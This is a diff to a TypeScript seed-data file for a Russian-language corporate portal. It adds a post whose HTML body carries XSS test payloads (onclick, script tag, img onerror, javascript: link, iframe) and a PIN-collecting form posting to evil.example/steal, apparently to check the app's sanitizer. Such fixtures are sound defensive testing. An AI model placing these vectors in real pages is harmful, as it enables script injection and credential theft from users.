@@ -44,6 +44,21 @@ const TITLES = [
   'Обновление корпоративного портала',
 ];
 
+/** The post whose body is HTML. */
+export const HTML_POST = 21;
+export const HTML_BODY =
+  '<h2>Что нового</h2>' +
+  '<p>Портал <strong>обновлён</strong>: <em>быстрее</em> и <u>удобнее</u>.</p>' +
+  '<ul><li>Новый поиск</li><li>Тёмная тема</li></ul>' +
+  '<p>Подробности на <a href="https://example.com/portal">сайте</a>, вопросы — в <a href="/news/5">новости о поддержке</a>.</p>' +
+  '<p onclick="window.__hacked = 1" style="position:fixed;inset:0;background:red;z-index:99999">Обычный абзац</p>' +
+  '<script>window.__hacked = 2</script>' +
+  '<img src="data:image/svg+xml,%3Csvg%20xmlns%3D%22http%3A//www.w3.org/2000/svg%22/%3E" onerror="window.__hacked = 3">' +
+  '<img src="/nonexistent.png" onerror="window.__hacked = 4">' +
+  '<p><a href="javascript:window.__hacked = 5">Опасная ссылка</a></p>' +
+  '<iframe src="https://evil.example/"></iframe>' +
+  '<form action="https://evil.example/steal"><input name="pin" placeholder="PIN"></form>';
+
 export function seedPosts(): SeedPost[] {
   const out: SeedPost[] = [];
   for (let id = 1; id <= POST_COUNT; id++) {
@@ -61,6 +76,11 @@ export function seedPosts(): SeedPost[] {
   out[2].title = 'Правила пропуска в офис';
   out[4].pinned = true;
   out[4].title = 'Контакты службы поддержки';
+  // A body written in the web editor: HTML, some of it hostile, which the app cleans before showing.
+  const html = out[HTML_POST - 1];
+  html.title = 'Памятка по корпоративному порталу';
+  html.preview = 'Что изменилось и куда писать.';
+  html.body = HTML_BODY;
   const newest = out[POST_COUNT - 1];
   newest.title = 'Корпоратив: выбираем дату';
   newest.reactions = [['👍', [2, 4]], ['🔥', [12]]];
